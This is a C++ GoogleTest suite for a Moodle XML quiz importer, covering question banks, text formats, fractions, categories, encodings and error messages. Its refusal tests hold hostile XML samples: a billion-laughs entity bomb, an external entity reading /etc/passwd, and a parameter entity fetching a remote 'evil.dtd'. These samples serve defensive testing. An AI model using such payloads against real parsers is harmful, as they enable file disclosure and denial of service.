#include "MoodleXmlReader.h"
#include "NamedCase.h"
#include "ReadQuestions.h"

#include <gtest/gtest.h>

#include <charconv>
#include <filesystem>
#include <map>
#include <set>
#include <string>
#include <string_view>
#include <vector>

namespace quiz::questions::import {
namespace {

std::vector<SourceQuestion> read(std::string bytes, Encoding encoding = Encoding::Utf8)
{
    return readAll<MoodleXmlReader>(std::move(bytes), encoding);
}

std::string quiz(const std::string& questions)
{
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<quiz>\n" + questions + "\n</quiz>\n";
}

std::string formatName(TextFormat format)
{
    // There is no default case, so a compiler that checks enum switches can point out a format
    // added later. The "?" after the switch is reached only by a value that matches no case, and
    // it would show up as a mismatch in the compared text.
    switch (format) {
    case TextFormat::Plain:
        return "plain";
    case TextFormat::Html:
        return "html";
    case TextFormat::Markdown:
        return "markdown";
    case TextFormat::MoodleAuto:
        return "auto";
    }
    return "?";
}

// One line for all a question holds, so a table states what each snippet must give.
std::string describe(const SourceQuestion& question)
{
    std::string text;
    // The optional parts are written only when they are set, so an expected string without
    // "skip(", "[" or "kept " also asserts that the question is not skipped, has no category and
    // does not keep its order. Number and line are not in the text; tests that care about them
    // compare them separately.
    if (question.skip)
        text += "skip(" + *question.skip + ") ";
    if (!question.category.empty())
        text += "[" + question.category + "] ";
    if (question.keepOrder)
        text += "kept ";
    text += formatName(question.stem.format) + ":" + question.stem.text;
    for (const SourceAnswer& answer : question.answers) {
        char fraction[32];
        // to_chars writes the shortest digits that read back as the same double, whatever the
        // locale: 100 gives "100" and 33.33333 gives "33.33333", with no padding zeros. It adds no
        // terminating null, so the string must be built from the range up to the returned pointer.
        // The shortest form of a double takes at most 24 characters, so 32 are enough.
        const auto end = std::to_chars(fraction, fraction + sizeof fraction, answer.fraction).ptr;
        text += " | " + std::string(fraction, end) + " " + formatName(answer.text.format) + ":" + answer.text.text;
    }
    // Answers the reader counted but did not keep appear as a trailing "+N". The part is missing
    // when nothing was left out, which keeps the ordinary expected strings short.
    if (question.answersLeftOut > 0)
        text += " | +" + std::to_string(question.answersLeftOut);
    return text;
}

std::vector<std::string> describeAll(const std::string& bytes)
{
    std::vector<std::string> lines;
    for (const SourceQuestion& question : read(bytes))
        lines.push_back(describe(question));
    return lines;
}

std::string repeated(std::string_view text, std::size_t times)
{
    std::string all;
    for (std::size_t i = 0; i < times; ++i)
        all += text;
    return all;
}

std::string multichoice(const std::string& parts)
{
    // The extra parts go between the stem and the right answer, so "A" comes last in what
    // describe() gives. The text before them is 86 characters long, which puts the parts at column
    // 87 when the question starts its line. The refusal table relies on this: a bad fraction at
    // column 87, an HTML tag after <answer><text> at 87 + 14 = 101, an entity after
    // <generalfeedback><text> at 87 + 23 = 110.
    return "<question type=\"multichoice\"><questiontext format=\"html\"><text>Q</text></questiontext>" + parts +
           "<answer fraction=\"100\"><text>A</text></answer></question>";
}

// --- The real banks ---------------------------------------------------------------------------

struct BankCase {
    const char* file;
    std::size_t questions;        // yielded: every question but the category entries
    std::size_t fourWithOneRight; // not skipped by the reader, 4 answers, exactly one at 100 %
    // Counted over all yielded questions, skipped ones included, unlike fourWithOneRight.
    std::size_t keptOrder;
    // Reason to number of questions. The sum is what the reader skipped; the rest need not equal
    // fourWithOneRight, since a question with five answers is yielded without a skip and counts in
    // neither.
    std::map<std::string, std::size_t> skips;
};

// GoogleTest finds this by argument-dependent lookup, so it has to stay in the namespace of
// BankCase. A failing case is then labelled with its file rather than with a dump of the struct.
void PrintTo(const BankCase& c, std::ostream* os) { *os << c.file; }

// The shared banks; a test of them is skipped, saying where it looked, when they are not there.
class MoodleBanks : public testing::Test {
protected:
    void SetUp() override
    {
        // GTEST_SKIP in SetUp keeps the test body from running, so bank() is not called for a
        // folder that does not exist. MoodleBankTest inherits this check.
        if (!std::filesystem::is_directory(folder))
            GTEST_SKIP() << "no test banks in " << folder;
    }

    static std::vector<SourceQuestion> bank(const std::string& file) { return read(fileBytes(folder + "/" + file)); }

    // Static because bank() is static and uses it, inline so that the definition can stand inside
    // the class. The macro has to expand to something a std::string can be built from, such as a
    // quoted path.
    static inline const std::string folder = QUIZ_FORMATS_FOLDER;
};

// WithParamInterface adds the parameter alone. TestWithParam would bring in testing::Test a second
// time, next to the one that MoodleBanks already derives from.
class MoodleBankTest : public MoodleBanks, public testing::WithParamInterface<BankCase> {};

// Guards against a real export being misread: a question lost or invented, a type given the
// wrong reason, a category entry counted as a question, <single> or <shuffleanswers> misread.
TEST_P(MoodleBankTest, YieldsEveryQuestionWithItsReason)
{
    const BankCase& c = GetParam();
    const std::vector<SourceQuestion> questions = bank(c.file);

    ASSERT_EQ(questions.size(), c.questions);
    std::size_t fourWithOneRight = 0;
    std::size_t keptOrder = 0;
    std::map<std::string, std::size_t> skips;
    for (std::size_t i = 0; i < questions.size(); ++i) {
        const SourceQuestion& question = questions[i];
        EXPECT_EQ(question.number, i + 1);
        // Lines must rise strictly, and the first must be above 0. This catches questions out of
        // order or given the line of a neighbour; it also means a bank with two questions starting
        // on one line cannot be used here.
        EXPECT_GT(question.line, i == 0 ? 0 : questions[i - 1].line);
        // Adds 1 for true and 0 for false. It stands before the skip check because the expected
        // count covers skipped questions too.
        keptOrder += question.keepOrder;
        if (question.skip) {
            ++skips[*question.skip];
            continue;
        }
        // The exact comparison is meant for a whole 100, which a double holds exactly. An answer
        // worth 50 or 33.33333 is not a right one here, so a question that splits its marks has no
        // right answer in this count.
        const auto right = std::count_if(question.answers.begin(), question.answers.end(),
                                         [](const SourceAnswer& answer) { return answer.fraction == 100; });
        fourWithOneRight += question.answers.size() == 4 && right == 1;
    }
    EXPECT_EQ(fourWithOneRight, c.fourWithOneRight);
    EXPECT_EQ(keptOrder, c.keptOrder);
    // Comparing whole maps fails on a wrong count, on a missing reason and also on a reason that
    // the table does not list.
    EXPECT_EQ(skips, c.skips);
}

// The skip reasons are compared as whole strings, in the bank counts and inside "skip(...)" in the
// snippets, so these must match the reader's wording exactly.
const std::string media = "it refers to an image or other media";
const std::string several = "more than one answer may be chosen";

// In the first bank the skips add up to 385 of 568 questions, which leaves 183 that the reader
// passes on. Only 150 of those have four answers with exactly one at 100 %; the other 33 carry no
// skip reason from the reader. In the second bank 21 of 25 are skipped and none of the remaining 4
// has that shape.
INSTANTIATE_TEST_SUITE_P(
    RealFiles, MoodleBankTest,
    testing::Values(
        BankCase{"moodleXML_questions-Brion_Lang-Development_Course-top-20201107-0938.xml",
                 568,
                 150,
                 11,
                 {{"a calculated question", 22},
                  {"a calculatedmulti question", 1},
                  {"a cloze question", 7},
                  {"a coderunner question", 1},
                  {"a ddmatch question", 2},
                  {"a ddwtos question", 8},
                  {"a gapselect question", 12},
                  {"a matching question", 26},
                  {"a numerical question", 55},
                  {"a randomsamatch question", 4},
                  {"a regexp question", 1},
                  {"a short-answer question", 157},
                  {"a true/false question", 71},
                  {"an essay question", 1},
                  {several, 17}}},
        BankCase{"QAS-Editor_all.xml",
                 25,
                 0,
                 0,
                 {{"a calculated question", 1},
                  {"a calculatedmulti question", 2},
                  {"a calculatedsimple question", 1},
                  {"a cloze question", 1},
                  {"a ddimageortext question", 1},
                  {"a ddmarker question", 1},
                  {"a ddwtos question", 1},
                  {"a description, not a question", 1},
                  {"a gapselect question", 1},
                  {"a matching question", 1},
                  {"a numerical question", 4},
                  {"a randomsamatch question", 1},
                  {"a short-answer question", 1},
                  {"a true/false question", 1},
                  {"an essay question", 2},
                  {media, 1}}},
        BankCase{"moodle_sample_questions_with_old_image_tag.xml", 2, 0, 1, {{"a cloze question", 1}, {media, 1}}},
        BankCase{"moodle_testquestion.moodle.xml", 1, 0, 0, {{several, 1}}}));

// Guards the texts themselves: the HTML of CDATA as written, the answers in file order with their
// fractions, the category path as an author knows it, and the line each question starts on.
TEST_F(MoodleBanks, GivesTheTextsAndCategoriesOfTheCourseBank)
{
    const std::vector<SourceQuestion> questions =
        bank("moodleXML_questions-Brion_Lang-Development_Course-top-20201107-0938.xml");
    ASSERT_EQ(questions.size(), 568u);

    EXPECT_EQ(questions[7].line, 2913);
    EXPECT_EQ(describe(questions[7]),
              "[Mod 3/New Questions] html:<p>What phase of the SDLC process does the coding occur?<br></p>"
              " | 100 html:<p>Design<br></p> | 0 html:<p>Requirements<br></p> | 0 html:<p>Support<br></p>"
              " | 0 html:<p>Testing and Deployment<br></p>");
    // Here the right answer is the last of the four, while in the question above it is the first.
    // Together they show that answers keep the order of the file and that the right one is not
    // moved to the front.
    EXPECT_EQ(questions[545].line, 52293);
    EXPECT_EQ(describe(questions[545]),
              "[Mod 3/Comprehensive Review] html:<p>Which of the follow cannot change its value once declared?<br></p>"
              " | 0 html:<p>Static Variable<br></p> | 0 html:<p>Global Variable<br></p>"
              " | 0 html:<p>Local Variable<br></p> | 100 html:<p>Constant Variable<br></p>");

    std::set<std::string> categories;
    for (const SourceQuestion& question : questions)
        categories.insert(question.category);
    EXPECT_EQ(categories.size(), 36u);
    EXPECT_TRUE(categories.contains("Mod 3/Day 3/08 - Input/Output"));   // written "Input//Output"
    // An empty category would fail this as well, so it also checks that each question of this bank
    // comes after a category entry.
    for (const std::string& category : categories)
        EXPECT_TRUE(category.starts_with("Mod 3")) << category;
}

// Guards Moodle 1.9's layout: answers padded with line breaks, no format on the answers.
TEST_F(MoodleBanks, ReadsTheOldLayout)
{
    const std::vector<SourceQuestion> questions = bank("moodle_sample_questions_with_old_image_tag.xml");
    ASSERT_EQ(questions.size(), 2u);
    EXPECT_EQ(questions[1].line, 36);
    // A skipped question still carries its category, stem and answers, and this text pins them
    // beside the reason.
    EXPECT_EQ(describe(questions[1]),
              "skip(" + media +
                  ") [Default for Test images in backup] html:This is a multichoice question with an image in the old "
                  "&quot;image&quot; field that was used in Moodle 1.9 | 0 html:wrong answer"
                  " | 0 html:another wrong answer | 100 html:right answer");
}

// --- Snippets, one construct each ---------------------------------------------------------------

struct SnippetCase {
    const char* name;
    std::string questions;                // inside <quiz>
    std::vector<std::string> described;   // what describe() gives for each question yielded
};

using quiz::test::PrintTo;

// Plain TEST cases below use the same suite name. They do not clash, because the parameterized
// ones are registered with the instantiation's prefix, as "Constructs/MoodleSnippetTest".
class MoodleSnippetTest : public testing::TestWithParam<SnippetCase> {};

// Guards each construct of the format: text formats and their defaults, CDATA and escapes,
// fractions, <single>, <shuffleanswers>, categories, media, feedback that is no answer text.
TEST_P(MoodleSnippetTest, ReadsTheConstruct)
{
    EXPECT_EQ(describeAll(quiz(GetParam().questions)), GetParam().described);
}

// An answer without a format takes that of the question text, while an unknown format such as
// "rtf" is read as HTML. A missing fraction counts as 0, and " +50 " reads as 50. In a category
// path "$course$/top" is dropped and "//" stands for a slash within a name, so "$system$/Old//New
// Ways" gives "Old/New Ways". The cap case holds 100,000 empty answers plus "A", 100,001 in all;
// "A" comes last, so it is only counted and no answer at 100 is described.
INSTANTIATE_TEST_SUITE_P(
    Constructs, MoodleSnippetTest,
    testing::Values(
        SnippetCase{"CdataKeepsHtml",
                    R"(<question type="multichoice"><questiontext format="html"><text><![CDATA[<p>Capital of <b>France</b>?</p>]]></text></questiontext>
                       <answer fraction="100" format="html"><text><![CDATA[<i>Paris</i> &amp; more]]></text></answer>
                       <answer fraction="0" format="plain_text"><text>Lyon</text></answer></question>)",
                    {"html:<p>Capital of <b>France</b>?</p> | 100 html:<i>Paris</i> &amp; more | 0 plain:Lyon"}},
        SnippetCase{"EscapesUndone",
                    R"(<question type="multichoice"><questiontext format="html"><text>&lt;p&gt;Fish &amp; chips&#x2122;?&lt;/p&gt;</text></questiontext>
                       <answer fraction="100"><text>&quot;Yes&quot; &#233;</text></answer></question>)",
                    {"html:<p>Fish & chips\u2122?</p> | 100 html:\"Yes\" \u00e9"}},
        SnippetCase{"FormatsAndTheirDefaults",
                    R"(<question type="multichoice"><questiontext format="moodle_auto_format"><text>Q</text></questiontext>
                       <answer fraction="100" format="markdown"><text>**A**</text></answer>
                       <answer fraction="0"><text>B</text></answer>
                       <answer fraction="0" format="rtf"><text>C</text></answer></question>
                       <question type="multichoice"><questiontext><text>R</text></questiontext>
                       <answer fraction="100"><text>D</text></answer></question>)",
                    {"auto:Q | 100 markdown:**A** | 0 auto:B | 0 html:C", "html:R | 100 html:D"}},
        SnippetCase{"Fractions",
                    multichoice(R"(<answer fraction="33.33333"><text>B</text></answer><answer fraction="-25"><text>C</text></answer>
                                   <answer fraction=" +50 "><text>D</text></answer><answer><text>E</text></answer>)"),
                    {"html:Q | 33.33333 html:B | -25 html:C | 50 html:D | 0 html:E | 100 html:A"}},
        SnippetCase{"TextsTrimmedFeedbackAndNameIgnored",
                    R"(<question type="multichoice"><name><text>Not the stem</text></name>
                       <questiontext format="plain_text"><text>
                         Q
                       </text></questiontext>
                       <generalfeedback><text>Not an answer</text></generalfeedback>
                       <answer fraction="100"><text>
A
</text><feedback><text>Not the answer text</text></feedback></answer></question>)",
                    {"plain:Q | 100 plain:A"}},
        SnippetCase{"SingleSaysSeveralAnswers",
                    multichoice("<single>false</single>") + multichoice("<single>0</single>") +
                        multichoice("<single>true</single>") + multichoice("<single>1</single>") + multichoice(""),
                    {"skip(" + several + ") html:Q | 100 html:A", "skip(" + several + ") html:Q | 100 html:A",
                     "html:Q | 100 html:A", "html:Q | 100 html:A", "html:Q | 100 html:A"}},
        SnippetCase{"ShuffleAnswersTheFirstCounts",
                    multichoice("<shuffleanswers>0</shuffleanswers>") +
                        multichoice("<shuffleanswers>false</shuffleanswers>") +
                        multichoice("<shuffleanswers>0</shuffleanswers><shuffleanswers>true</shuffleanswers>") +
                        multichoice("<shuffleanswers>1</shuffleanswers><shuffleanswers>0</shuffleanswers>") +
                        multichoice("<shuffleanswers>true</shuffleanswers>") + multichoice(""),
                    {"kept html:Q | 100 html:A", "kept html:Q | 100 html:A", "kept html:Q | 100 html:A",
                     "html:Q | 100 html:A", "html:Q | 100 html:A", "html:Q | 100 html:A"}},
        SnippetCase{"CategoriesNameTheQuestionsAfterThem",
                    multichoice("") +
                        R"(<question type="category"><category><text>$course$/top/Chapter 1/Birds</text></category></question>)" +
                        multichoice("") +
                        R"(<question type="category"><category>
                             $system$/Old//New Ways
                           </category></question>)" +
                        multichoice("") +
                        R"(<question type="category"><category><text>$course$/top</text></category></question>)" +
                        multichoice(""),
                    {"html:Q | 100 html:A", "[Chapter 1/Birds] html:Q | 100 html:A",
                     "[Old/New Ways] html:Q | 100 html:A", "html:Q | 100 html:A"}},
        SnippetCase{"MediaOutsideTheText",
                    multichoice("") +
                        R"(<question type="multichoice"><questiontext format="html"><text>Q</text><file name="a.png" encoding="base64">iVBO</file></questiontext>
                           <answer fraction="100"><text>A</text></answer></question>
                           <question type="multichoice"><questiontext format="html"><text>Q</text></questiontext>
                           <answer fraction="100"><text>A</text><file name="a.png" encoding="base64">iVBO</file></answer></question>)" +
                        multichoice("<image>moodle.png</image>") + multichoice("<image_base64>\niVBO\n</image_base64>") +
                        multichoice("<image> </image><image_base64/>") +
                        multichoice(R"(<generalfeedback><text>F</text><file name="f.png">iVBO</file></generalfeedback>)"),
                    {"html:Q | 100 html:A", "skip(" + media + ") html:Q | 100 html:A",
                     "skip(" + media + ") html:Q | 100 html:A", "skip(" + media + ") html:Q | 100 html:A",
                     "skip(" + media + ") html:Q | 100 html:A", "html:Q | 100 html:A", "html:Q | 100 html:A"}},
        SnippetCase{"AnswersPastTheCapOnlyCounted", multichoice(repeated("<answer/>", 100'000)),
                    {"html:Q" + repeated(" | 0 html:", MoodleXmlReader::answerLimit) + " | +" +
                     std::to_string(100'001 - MoodleXmlReader::answerLimit)}}));

// Guards the reasons the real banks do not show: the older names of two types, and a type this
// reader has no words for, named as Moodle writes it.
TEST(MoodleSnippetTest, SkipsTheOtherTypesTheBanksLackWithTheirReasons)
{
    const std::vector<std::pair<std::string, std::string>> types = {
        {"match", "a matching question"},
        {"multianswer", "a cloze question"},
        {"ordering", "an ordering question"},
        {"drag-and-drop", "a drag-and-drop question"},
    };
    std::string questions;
    for (const auto& [type, reason] : types)
        questions += "<question type=\"" + type + "\"><questiontext><text>Q</text></questiontext></question>\n";
    // The vector named read hides the function read() from its own initializer onwards, so
    // readAll() is called directly.
    const std::vector<SourceQuestion> read = readAll<MoodleXmlReader>(quiz(questions));
    ASSERT_EQ(read.size(), types.size());
    // The skip is an optional, and an empty one equals no string, so a type that was not skipped
    // fails here too.
    for (std::size_t i = 0; i < types.size(); ++i)
        EXPECT_EQ(read[i].skip, types[i].second) << types[i].first;
}

// Guards the numbering (category entries not counted) and the line each question starts on.
TEST(MoodleSnippetTest, NumbersQuestionsAndGivesTheirLines)
{
    const std::vector<SourceQuestion> questions = read(quiz("<question type=\"category\"><category><text>C</text>"
                                                            "</category></question>\n\n" +
                                                            multichoice("") + "\n<!-- two -->\n  " + multichoice("")));
    ASSERT_EQ(questions.size(), 2u);
    EXPECT_EQ(questions[0].number, 1u);
    EXPECT_EQ(questions[0].line, 5);
    EXPECT_EQ(questions[1].number, 2u);
    EXPECT_EQ(questions[1].line, 7);
}

// Guards the streaming: the questions before a fault, even in the same chunk, come out before
// the fault is reported, and a fault far on is met only when the reading gets there.
TEST(MoodleSnippetTest, YieldsTheQuestionsBeforeAFault)
{
    const std::string filler = "<!--" + std::string(300 * 1024, ' ') + "-->\n";
    std::stringbuf bytes(quiz(multichoice("") + multichoice("") + filler + multichoice("") + "</wrong>"));
    MoodleXmlReader reader(bytes, Encoding::Utf8);
    EXPECT_TRUE(reader.next());
    EXPECT_TRUE(reader.next());
    EXPECT_TRUE(reader.next());
    try {
        reader.next();
        // FAIL records the failure and returns from the test; it is not an exception that the
        // handler below would take for the expected one. It is reached only when the fourth call
        // returns normally.
        FAIL() << "the mismatched tag was taken";
    } catch (const SourceError& e) {
        EXPECT_EQ(e.line(), 4);
    }
}

// --- Refusals -----------------------------------------------------------------------------------

struct RefusalCase {
    const char* name;
    std::string bytes;
    std::string message;   // a part of it
    int line;
    // Counted from 1, like the line. QuestionTextPastTheCap gives 0: its message is about a whole
    // question, named by the line it starts on, and not about a point in the text.
    int column;
};


class MoodleRefusalTest : public testing::TestWithParam<RefusalCase> {};

// Guards against a hostile or broken file being read (entities expanded, a DTD fetched, nesting
// without end) and against a refusal an author cannot act on: each names the line and the fault.
TEST_P(MoodleRefusalTest, NamesTheLineAndTheFault)
{
    const RefusalCase& c = GetParam();
    expectRefusal<MoodleXmlReader>(c.bytes, c.message, c.line, c.column);
}

std::string nested(std::size_t depth)
{
    std::string open;
    std::string close;
    for (std::size_t i = 0; i < depth; ++i) {
        open += "<a>";
        close = "</a>" + close;
    }
    return "<quiz>\n<question type=\"multichoice\">\n" + open + close + "</question></quiz>";
}

const std::string billionLaughs = R"(<?xml version="1.0"?>
<!DOCTYPE quiz [
 <!ENTITY lol "lol">
 <!ENTITY lol1 "&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;">
 <!ENTITY lol2 "&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;">
 <!ENTITY lol9 "&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;">
]>
<quiz>&lol9;</quiz>)";

INSTANTIATE_TEST_SUITE_P(
    BadFiles, MoodleRefusalTest,
    testing::Values(
        RefusalCase{"BillionLaughs", billionLaughs, "declares entities (here \"lol\"), which question files do not need",
                    3, 20},
        RefusalCase{"ExternalEntity",
                    "<?xml version=\"1.0\"?>\n<!DOCTYPE quiz [<!ENTITY secret SYSTEM \"file:///etc/passwd\">]>\n"
                    "<quiz>&secret;</quiz>",
                    "declares entities (here \"secret\")", 2, 60},
        RefusalCase{"ParameterEntity",
                    "<!DOCTYPE quiz [\n<!ENTITY % dtd SYSTEM \"http://example.org/evil.dtd\"> %dtd;]>\n<quiz/>",
                    "declares entities (here \"dtd\")", 2, 52},
        RefusalCase{"UndeclaredParameterEntity", "<!DOCTYPE quiz [\n %pe;\n]>\n<quiz/>",
                    "the DOCTYPE uses the parameter entity %pe;", 2, 2},
        RefusalCase{"EntityOfAnUnreadDtd",
                    "<!DOCTYPE quiz SYSTEM \"quiz.dtd\">\n<quiz>\n<question type=\"multichoice\"><questiontext><text>"
                    "a&nbsp;b</text></questiontext></question></quiz>",
                    "uses &nbsp; from a DTD this tool does not read", 3, 51},
        RefusalCase{"EntityXmlDoesNotKnow", quiz(multichoice("<generalfeedback><text>&nbsp;</text></generalfeedback>")),
                    "undefined entity: XML itself knows only", 3, 110},
        RefusalCase{"TooDeep", nested(63), "nest deeper than 64 levels", 3, 187},
        RefusalCase{"NotAQuiz", "<?xml version=\"1.0\"?>\n<kvtml version=\"2.0\"/>", "the top element is <kvtml>, not <quiz>",
                    2, 1},
        RefusalCase{"Empty", "", "the file holds no XML element", 1, 1},
        RefusalCase{"Truncated", quiz(multichoice("")).substr(0, 132),
                    "the file ends inside <question> (opened on line 3): is it cut short?", 3, 87},
        RefusalCase{"MismatchedTag", quiz("<question type=\"multichoice\">\n<questiontext></question>"),
                    "mismatched tag: this end tag does not close <questiontext> (opened on line 4)", 4, 26},
        RefusalCase{"NotUtf8",
                    "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<quiz>\n<question type=\"multichoice\"><questiontext>"
                    "<text>Caf\xE9?</text></questiontext></question></quiz>",
                    "the file declares UTF-8, but byte 0xE9 is not UTF-8; if the file is Latin-1, give --encoding latin1",
                    3, 53},
        RefusalCase{"NotUtf8WithoutDeclaration", "<quiz>\n\n <question type=\"x\" a=\"\xFC\"/></quiz>",
                    "the file declares no encoding, so is UTF-8, but byte 0xFC is not UTF-8", 3, 24},
        RefusalCase{"PlainFaultBesideGoodUtf8", "<quiz>\n<question type=\"multichoice\">Caf\xC3\xA9 & cr\xC3\xA8me</question></quiz>",
                    "broken XML: xmlParseEntityRef: no name", 2, 36},
        RefusalCase{"UnknownEncoding", "<?xml version=\"1.0\" encoding=\"KOI8-R\"?>\n<quiz/>",
                    // Column 0: a libxml2 without iconv (Windows) stops inside the declaration, one with it after.
                    "unknown encoding: the file declares \"KOI8-R\"", 1, 0},
        RefusalCase{"QuestionWithoutType", quiz("<question><questiontext/></question>"), "a <question> without a type", 3,
                    1},
        RefusalCase{"FractionNotANumber", quiz(multichoice("<answer fraction=\"full\"><text>B</text></answer>")),
                    "the answer's fraction \"full\" is not a number", 3, 87},
        RefusalCase{"QuestionTextPastTheCap",
                    quiz("\n" + multichoice("<answer><text>" + std::string(MoodleXmlReader::questionLimit, 'b') +
                                             "</text></answer>")),
                    "the question at line 4 holds more than 1 MiB of text", 4, 0},
        RefusalCase{"HtmlOutsideCdata", quiz(multichoice("<answer><text><p>B</p></text></answer>")),
                    "<p> inside <text>: put HTML in <![CDATA[ ... ]]>", 3, 101}));

// Guards --encoding latin1: the bytes refused above read as Latin-1 whatever the file declares,
// and a file that declares Windows' code page read by it.
TEST(MoodleEncodingTest, ReadsLatin1AndWindows1252)
{
    const std::string latin1 = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<quiz>\n<question type=\"multichoice\">"
                               "<questiontext><text>Caf\xE9?</text></questiontext></question></quiz>";
    // The encoding passed in wins over the declared UTF-8: byte 0xE9 becomes U+00E9 instead of
    // being refused.
    const std::vector<SourceQuestion> questions = read(latin1, Encoding::Latin1);
    ASSERT_EQ(questions.size(), 1u);
    EXPECT_EQ(questions[0].stem.text, "Caf\u00e9?");

    // These bytes tell the two code pages apart: 0x80, 0x93 and 0x94 are the euro sign and curly
    // quotes in Windows-1252 but control characters in Latin-1. A hex escape takes in all hex
    // digits after it, so a letter from a to f or a digit directly behind one would change the
    // byte.
    const std::string cp1252 = "<?xml version=\"1.0\" encoding=\"windows-1252\"?>\n<quiz>\n<question type=\"multichoice\">"
                               "<questiontext><text>\x80 5 \x93ok\x94</text></questiontext></question></quiz>";
    // No encoding is passed, so read() uses its UTF-8 default and the file's own declaration
    // decides. at(0) throws if no question came out, where [0] would be undefined.
    EXPECT_EQ(read(cp1252).at(0).stem.text, "\u20ac 5 \u201cok\u201d");
}

// Guards a byte-order mark and a DOCTYPE without entities, as real files have them.
TEST(MoodleEncodingTest, TakesAByteOrderMarkAndAPlainDoctype)
{
    // The mark must be the first three bytes, before the XML declaration. The DOCTYPE names an
    // outside DTD, which is accepted as long as the file neither declares entities nor uses one
    // from that DTD.
    const std::string text = "\xEF\xBB\xBF<?xml version=\"1.0\"?>\n<!DOCTYPE quiz SYSTEM \"quiz.dtd\">\n"
                             "<quiz>" + multichoice("") + "</quiz>";
    EXPECT_EQ(read(text).size(), 1u);
}

} // namespace
} // namespace quiz::questions::import
